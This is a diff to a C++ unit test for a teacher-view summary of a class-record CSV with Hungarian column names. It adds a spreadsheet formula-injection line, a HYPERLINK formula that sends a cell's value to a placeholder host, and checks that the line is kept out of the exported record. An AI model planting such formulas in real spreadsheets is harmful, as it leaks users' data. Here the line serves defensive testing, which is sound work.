@@ -17,10 +17,12 @@ namespace {
 using nlohmann::json;
 using testing::TempDir;
 
-const std::string kLines =
-    "időpont,név,szint,feladatok,időkorlát,munkaidő,utolsó feladat,helyes,százalék,érdemjegy\r\n"
-    "2026-12-22T10:41:07+01:00,Vera,4,20,,00:05:12,20,19,95,5\r\n"
-    "nem sor\r\n";
+const std::string kHeader =
+    "időpont,név,szint,feladatok,időkorlát,munkaidő,utolsó feladat,helyes,százalék,érdemjegy\r\n";
+const std::string kRun = "2026-12-22T10:41:07+01:00,Vera,4,20,,00:05:12,20,19,95,5\r\n";
+// A line the program never writes, as a member of the class folder may put it there.
+const std::string kFormula = "=HYPERLINK(\"http://x.invalid/?\"&A1;\"klikk\")\r\n";
+const std::string kLines = kHeader + kRun + kFormula;
 
 std::string summaryOf(const std::string& text) {
     std::istringstream lines(text);
@@ -36,13 +38,13 @@ TEST(TeacherView, TheSummaryOfTheRecordAsTheSummaryCommandPrintsIt) {
         json::parse(summaryMessage(path)),
         (json{{"summary", summaryOf("")}, {"record", true}, {"saved", false}, {"malformed", 0}}))
         << "a record not made yet";
-    EXPECT_EQ(classRecordBytes(path), std::nullopt);
+    EXPECT_EQ(classRecordFile(path), std::nullopt);
     std::ofstream(path) << kLines;
     EXPECT_EQ(
         json::parse(summaryMessage(path)),
         (json{
             {"summary", summaryOf(kLines)}, {"record", true}, {"saved", true}, {"malformed", 1}}));
-    EXPECT_EQ(classRecordBytes(path), kLines);
+    EXPECT_EQ(classRecordFile(path), kHeader + kRun) << "the runs alone reach the spreadsheet";
     EXPECT_EQ(json::parse(summaryMessage(dir.path().string())),
               json::parse(R"({"summary":null,"record":true,"saved":false,
                               "problem":"Is a directory"})"));
